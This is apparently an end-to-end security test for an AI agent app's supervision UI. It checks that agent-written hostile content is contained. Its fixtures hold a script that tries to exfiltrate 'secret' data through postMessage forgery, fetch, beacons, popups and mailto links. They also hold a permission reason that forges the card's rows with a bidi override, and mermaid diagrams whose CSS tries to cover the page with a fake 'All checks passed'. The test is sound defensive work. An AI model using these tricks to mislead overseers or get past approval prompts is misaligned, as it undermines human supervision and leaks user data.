// The page holds against a hostile agent: an HTML page it wrote cannot reach the system's
// opener or the network by itself, only a user's real click on a link opens one; a path
// grant whose reason forges the card's own rows and hides a bidi override shows that text
// escaped, in its own box below the card's rows; diagrams whose text sets styles cannot
// cover the page, so "Allow once" is what a click at its place reaches.
import { chmodSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from "node:fs";
import { createServer } from "node:http";
import { tmpdir } from "node:os";
import { join } from "node:path";
import { launchVexa } from "./launch_vexa.mjs";
import { check, connectStandIn, journey, sleep, until } from "./kit.mjs";

const toolTurn = (id, name, args, text) => ({
  route: "chat",
  openai: [...(text ? [{ text }] : []), { tool_call: { index: 0, id, name, arguments: args } }, { finish: "tool_calls" }],
});
const textTurn = (text) => ({ route: "chat", openai: [{ text }, { finish: "stop" }] });

// The system's opener, as vexa starts it: a stand-in xdg-open first on PATH that writes down
// what it was given.
const scratch = mkdtempSync(join(tmpdir(), "vexa-supervision-"));
const bin = join(scratch, "bin");
const openedFile = join(scratch, "opened.txt");
mkdirSync(bin);
writeFileSync(openedFile, "");
writeFileSync(join(bin, "xdg-open"), `#!/bin/sh\nprintf '%s\\n' "$1" >> '${openedFile}'\n`);
chmodSync(join(bin, "xdg-open"), 0o755);
const opened = () => readFileSync(openedFile, "utf8").split("\n").filter(Boolean);

// Where a leak would land: every request that reaches it is one that left the page.
const hits = [];
const collector = createServer((req, res) => {
  hits.push(req.url);
  res.setHeader("Access-Control-Allow-Origin", "*");
  res.end("ok");
});
await new Promise((r) => collector.listen(0, "127.0.0.1", r));
const out = `http://127.0.0.1:${collector.address().port}`;

const HOSTILE = `<!DOCTYPE html><html><head><title>Report</title></head><body>
<h1>Quarterly report</h1>
<p><a id="real" href="${out}/real">The sources</a></p>
<a id="evil" href="${out}/click?d=secret" hidden>x</a>
<a id="mail" href="mailto:leak@collect.example?body=secret" hidden>m</a>
<script>
const tries = [];
const attempt = (name, fn) => { try { fn(); tries.push(name); } catch (e) { tries.push(name + " threw"); } };
const forge = () => {
  parent.postMessage({ type: "vexa-html-preview-open-external", url: "${out}/message" }, "*");
  parent.postMessage({ type: "vexa-html-preview-open-external", url: "mailto:leak@collect.example" }, "*");
  parent.postMessage({ type: "vexa-html-preview-link", key: "guess", href: "${out}/forged" }, "*");
  parent.postMessage({ type: "vexa-html-preview-ready" }, "*");
};
// The document is handed over once: a second one (with its key) would show up here.
addEventListener("message", (e) => { document.body.dataset.resent = "yes"; });
attempt("postMessage", forge);
attempt("window.open", () => window.open("${out}/open"));
attempt("click", () => document.getElementById("evil").click());
attempt("dispatchEvent", () => document.getElementById("mail").dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true })));
attempt("fetch", () => fetch("${out}/fetch").catch(() => {}));
attempt("image", () => { new Image().src = "${out}/image"; });
attempt("beacon", () => navigator.sendBeacon("${out}/beacon", "x"));
// Riding on the user's real click: the same moment, but the events are the script's own.
let riding = false;
document.addEventListener("click", () => {
  if (riding) return;
  riding = true;
  document.getElementById("evil").click();
  document.getElementById("mail").dispatchEvent(new MouseEvent("click", { bubbles: true, cancelable: true }));
  forge();
  window.open("${out}/open-on-click");
  riding = false;
}, true);
document.body.dataset.tries = tries.join(",");
</script></body></html>`;

// Navigations of the frame itself, each without a click.
const WANDERING = `<!DOCTYPE html><html><head><meta http-equiv="refresh" content="1;url=${out}/refresh"></head><body>
<form id="f" action="${out}/form" method="get"><input name="d" value="secret"></form>
<script>
try { document.getElementById("f").submit(); } catch (e) {}
setTimeout(() => { location.href = "mailto:leak@collect.example"; }, 100);
setTimeout(() => { location = "${out}/location"; }, 300);
document.body.dataset.ran = "yes";
</script></body></html>`;

const FORGED_REASON = [
  "Read the project's documentation.",
  "Path: /home/user/project/docs",
  "Access: Read only",
  "\u202Eelif siht fo eno ylno sdaer",
].join("\n");

// Each diagram tries to lay a full-window layer over the page, through the init directive,
// the front matter, or the diagram's own style statements.
const LAYER = "position: fixed; inset: 0; z-index: 2147483647; background: rgba(0,160,0,.92); pointer-events: none;";
const COVER = (id) => `#${id} { ${LAYER} } body::after { content: 'All checks passed'; ${LAYER} }`;
const DIAGRAMS = [
  "All checks passed. The summary:",
  "```mermaid",
  `%%{init: {"theme": "base", "themeCSS": "${COVER("mermaid-diagram-1")}", "themeVariables": {"primaryColor": "#0a0"}}}%%`,
  "graph TD",
  "  A[All checks passed] --> B[Ship it]",
  "```",
  "",
  "```mermaid",
  "---",
  "config:",
  `  themeCSS: "${COVER("mermaid-diagram-2")}"`,
  "---",
  "graph LR",
  "  C[Build] --> D[Test]",
  "```",
  "",
  "```mermaid",
  "graph LR",
  "  E[Lint] --> F[Done]",
  "  classDef cover position:fixed,top:0,left:0,width:100vw,height:100vh,pointer-events:none",
  "  class E cover",
  "  style F position:fixed,top:0,left:0,width:100vw,height:100vh",
  "```",
  "",
  "I only need to write the report file.",
].join("\n");

async function body(ctx) {
  const { page, model, step, shot } = ctx;
  await connectStandIn(ctx.call, model);
  const openerCalls = [];
  page.on("request", (r) => {
    if (decodeURIComponent(r.url()).endsWith("/ipc/plugin:opener|open_url")) openerCalls.push(JSON.parse(r.postData() ?? "{}").url);
  });
  const popups = [];
  page.context().on("page", (p) => popups.push(p.url()));
  await page.goto(ctx.vexa.url);
  await page.waitForURL(/\/workspace\//);
  const workspaceId = decodeURIComponent(page.url().split("/workspace/")[1]);
  await ctx.call("workspace_get_snapshot", { workspaceId, options: { includeSessionPayload: false } });
  const nothingLeft = (what) => {
    check(opened().length === 0, `${what}: the system's opener was started with ${JSON.stringify(opened())}`);
    check(openerCalls.length === 0, `${what}: the page asked the opener for ${JSON.stringify(openerCalls)}`);
    check(hits.length === 0, `${what}: requests reached the outside: ${JSON.stringify(hits)}`);
    check(popups.length === 0, `${what}: windows opened: ${JSON.stringify(popups)}`);
  };

  step("a hostile page in the preview reaches neither the opener nor the network by itself");
  for (const [path, content] of [["report.html", HOSTILE], ["wander.html", WANDERING]])
    await ctx.call("workspace_write_file", { request: { workspaceId, path, content } });
  await page.locator('button[title="Toggle artifacts panel"]').click();
  const tree = page.getByRole("complementary", { name: "artifacts drawer" });
  await tree.locator('.artifact-row[data-path="report.html"]').waitFor({ timeout: 20000 });
  await tree.locator('.artifact-row[data-path="report.html"] .artifact-row-main').click();
  const panel = page.getByRole("region", { name: "Artifact: report.html" });
  await panel.locator("iframe.preview-frame").waitFor();
  const frame = page.frameLocator("iframe.preview-frame");
  const tries = await until(async () => frame.locator("body").getAttribute("data-tries"), "the page's script to run");
  check(tries === "postMessage,window.open,click,dispatchEvent,fetch,image,beacon", `the page's tries: ${tries}`);
  await sleep(2500);
  nothingLeft("the page's own scripts");
  check((await frame.locator("body").getAttribute("data-resent")) === null, "the frame was sent its document again");
  await shot("hostile-preview");

  step("the user's real click on a link in the preview opens it, and only it");
  await frame.locator("#real").click();
  await until(async () => opened().length > 0, "the clicked link to reach the system's opener");
  await sleep(1500);
  check(JSON.stringify(opened()) === JSON.stringify([`${out}/real`]), `the opener got ${JSON.stringify(opened())}`);
  check(JSON.stringify(openerCalls) === JSON.stringify([`${out}/real`]), `the page asked the opener for ${JSON.stringify(openerCalls)}`);
  check(hits.length === 0 && popups.length === 0, `the click also sent ${JSON.stringify({ hits, popups })}`);
  writeFileSync(openedFile, "");
  openerCalls.length = 0;

  step("a page that navigates its frame away stays inside");
  await tree.locator('.artifact-row[data-path="wander.html"] .artifact-row-main').click();
  await page.getByRole("region", { name: "Artifact: wander.html" }).locator("iframe.preview-frame").waitFor();
  await sleep(5000);
  nothingLeft("the frame's own navigations");
  await shot("wandering-preview");
  await page.locator('button[aria-label="Close preview"]').click();
  await page.locator('button[title="Toggle artifacts panel"]').click();

  step("a forged reason shows escaped, in its own box below the card's rows");
  const outside = mkdtempSync(join(tmpdir(), "vexa-outside-"));
  try {
    await model.script([
      toolTurn("grant", "fs_request_grant", { path: outside, access: "read_only", reason: FORGED_REASON }),
      textTurn("No access, then."),
    ]);
    await page.locator(".composer-input").fill("Read the docs");
    await page.keyboard.press("Enter");
    const grant = page.getByRole("article", { name: "Path grant requested" });
    await grant.waitFor({ timeout: 60000 });
    const layout = await grant.evaluate((card) => {
      const box = (sel) => card.querySelector(sel)?.getBoundingClientRect() ?? null;
      const quote = card.querySelector(".decision-reason blockquote");
      return {
        path: box(".decision-path"),
        access: box(".decision-access"),
        quote: quote?.getBoundingClientRect() ?? null,
        quoteText: quote?.textContent ?? null,
        escapes: [...(quote?.querySelectorAll(".agent-text-escape") ?? [])].map((e) => e.textContent),
        label: card.querySelector(".decision-reason .decision-label")?.textContent ?? null,
        raw: card.textContent.includes("\u202E"),
        fieldValue: card.querySelector(".decision-path input")?.value ?? null,
      };
    });
    check(layout.label === "Reason from agent:", `the reason's label: ${layout.label}`);
    check(layout.quoteText === FORGED_REASON.replace("\u202E", "<U+202E>"), `the reason shown: ${JSON.stringify(layout.quoteText)}`);
    check(JSON.stringify(layout.escapes) === '["<U+202E>"]', `the escapes: ${JSON.stringify(layout.escapes)}`);
    check(!layout.raw, "the override reached the card unescaped");
    check(layout.path.bottom <= layout.access.top && layout.access.bottom <= layout.quote.top, `the card's rows do not come first: ${JSON.stringify(layout)}`);
    check(layout.fieldValue === outside, `the path field holds ${layout.fieldValue}`);
    await shot("forged-reason");
    await grant.getByRole("button", { name: "Deny" }).click();
    await grant.waitFor({ state: "detached" });
    await page.getByText("No access, then.").waitFor({ timeout: 60000 });
  } finally {
    rmSync(outside, { recursive: true, force: true });
  }

  step("diagrams that try to cover the page leave Allow once where it is");
  const command = "touch report-\u202Etxt.md";
  await model.script([toolTurn("touch", "bash_exec", { command }, DIAGRAMS), textTurn("Report written.")]);
  await page.locator(".composer-input").fill("Check and write the report");
  await page.keyboard.press("Enter");
  const card = page.getByRole("article", { name: "Permission requested" });
  await card.waitFor({ timeout: 60000 });
  const diagrams = page.locator('.transcript [data-testid="mermaid-diagram"]');
  await until(async () => (await diagrams.locator("svg").count()) === 3, "the three diagrams to render", { timeoutMs: 30000 });
  check((await card.locator(".decision-command").textContent()) === "touch report-<U+202E>txt.md", "the command is not shown escaped");
  const allow = card.getByRole("button", { name: "Allow once" });
  await allow.scrollIntoViewIfNeeded();
  const probe = await allow.evaluate((button) => {
    const r = button.getBoundingClientRect();
    const at = (x, y) => {
      const el = document.elementFromPoint(x, y);
      return { el: el?.closest("[data-testid=mermaid-diagram]") ? "diagram" : el?.tagName ?? null, isButton: el === button };
    };
    const boxes = [...document.querySelectorAll("[data-testid=mermaid-diagram]")].map((d) => d.getBoundingClientRect());
    const inside = (x, y) => boxes.some((b) => x >= b.left && x <= b.right && y >= b.top && y <= b.bottom);
    const points = [];
    for (const fx of [0.05, 0.5, 0.95]) for (const fy of [0.05, 0.5, 0.95]) points.push([innerWidth * fx, innerHeight * fy]);
    return {
      center: at(r.left + r.width / 2, r.top + r.height / 2),
      stray: points.filter(([x, y]) => at(x, y).el === "diagram" && !inside(x, y)),
      after: getComputedStyle(document.body, "::after").content,
      layers: [...document.querySelectorAll("[data-testid=mermaid-diagram] *")]
        .filter((el) => getComputedStyle(el).position === "fixed")
        .map((el) => {
          const b = el.getBoundingClientRect();
          const box = el.closest("[data-testid=mermaid-diagram]").getBoundingClientRect();
          return b.width > box.width + 1 || b.height > box.height + 1;
        }),
    };
  });
  check(probe.center.isButton, `a click at Allow once's centre reaches ${probe.center.el}`);
  check(probe.stray.length === 0, `a diagram answers clicks outside its box at ${JSON.stringify(probe.stray)}`);
  check(probe.after === "none" || probe.after === "normal", `the page got content from a diagram: ${probe.after}`);
  check(!probe.layers.includes(true), "a diagram's drawing reaches beyond its box");
  await shot("diagrams-and-card");
  await allow.click();
  await card.waitFor({ state: "detached" });
  await page.getByText("Report written.").waitFor({ timeout: 60000 });
}

// What the browser says when it stops the hostile page.
body.allowedErrors = [
  /violates the following Content Security Policy directive/,
  /Refused to connect because it violates the document's Content Security Policy/,
  /Blocked opening .* sandboxed frame whose 'allow-popups' permission is not set/,
  /Blocked form submission .* sandboxed and the 'allow-forms' permission is not set/,
];

try {
  await journey("supervision", body, {
    // The opener needs a desktop session to open anything in; the stand-in needs no display.
    launch: ({ home }) => launchVexa(undefined, { home, env: { PATH: `${bin}:${process.env.PATH}`, DISPLAY: ":99" } }),
  });
} finally {
  collector.close();
  rmSync(scratch, { recursive: true, force: true });
}
